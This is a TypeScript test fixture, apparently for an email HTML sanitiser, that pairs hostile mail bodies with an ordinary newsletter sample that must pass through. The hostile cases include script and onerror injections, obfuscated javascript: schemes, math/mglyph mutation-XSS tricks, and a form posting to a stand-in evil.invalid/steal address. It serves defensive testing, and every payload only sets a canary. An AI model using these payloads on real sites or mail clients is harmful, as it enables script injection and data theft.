// Mail bodies that try to run code, leave the frame or load from outside.
// Every payload that ran would set `__canary` on the page (its `parent`
// from inside a frame); the outside addresses never resolve, and the test
// browser records any attempt to reach them.

export interface HostileCase {
  name: string
  html: string
}

export const CANARY = '__canary'

export const HOSTILE_MAIL: HostileCase[] = [
  { name: 'multi-line script', html: '<p>Hello</p><script>\nparent.__canary = "script"\n</script><p>Bye</p>' },
  { name: 'unquoted onerror', html: '<img src=x onerror=parent.__canary="onerror">' },
  { name: 'tab inside the scheme', html: '<a href="java&#x09;script:parent.__canary=\'tab\'">Open</a>' },
  { name: 'entity colon', html: '<a href="javascript&colon;parent.__canary=\'colon\'">Open</a>' },
  { name: 'svg script', html: '<svg><script>parent.__canary="svg"</script><circle r="4" onload="parent.__canary=\'svg-onload\'"/></svg>' },
  {
    name: 'math mutation through mglyph and style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror="parent.__canary=\'math\'">',
  },
  {
    name: 'math mutation through nested forms',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror="parent.__canary=\'forms\'">',
  },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>parent.parent.__canary=\'srcdoc\'</script>"></iframe>' },
  {
    name: 'object',
    html: '<object data="javascript:parent.__canary=\'object\'"></object><object data="https://evil.invalid/x.swf"></object>',
  },
  { name: 'base href', html: '<base href="https://evil.invalid/"><a href="page">relative</a><img src="pixel.png">' },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.invalid/"><meta http-equiv=refresh content="0;url=javascript:parent.__canary=\'meta\'">',
  },
  {
    name: 'form action',
    html: '<form action="https://evil.invalid/steal" method="post"><input name="p" value="x"><button formaction="javascript:parent.__canary=\'form\'">Go</button></form>',
  },
  { name: 'outside stylesheet', html: '<link rel="stylesheet" href="https://evil.invalid/x.css"><p>styled</p>' },
]

const PIXEL = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='

/** Ordinary newsletter markup that must come through. */
export const FRIENDLY_MAIL =
  '<style>.lead { color: #b00020; }</style>' +
  '<h1>News</h1><p class="lead"><b>Bold</b>, <i>italic</i> and <u>underlined</u>.</p>' +
  '<ul><li>one</li><li>two</li></ul>' +
  '<table border="1"><tr><th>Item</th><td style="color: rgb(0, 128, 0); padding: 4px">Green cell</td></tr></table>' +
  `<img src="${PIXEL}" alt="Pixel" width="10" height="10">` +
  '<a href="mailto:news@example.test">Write to us</a>'
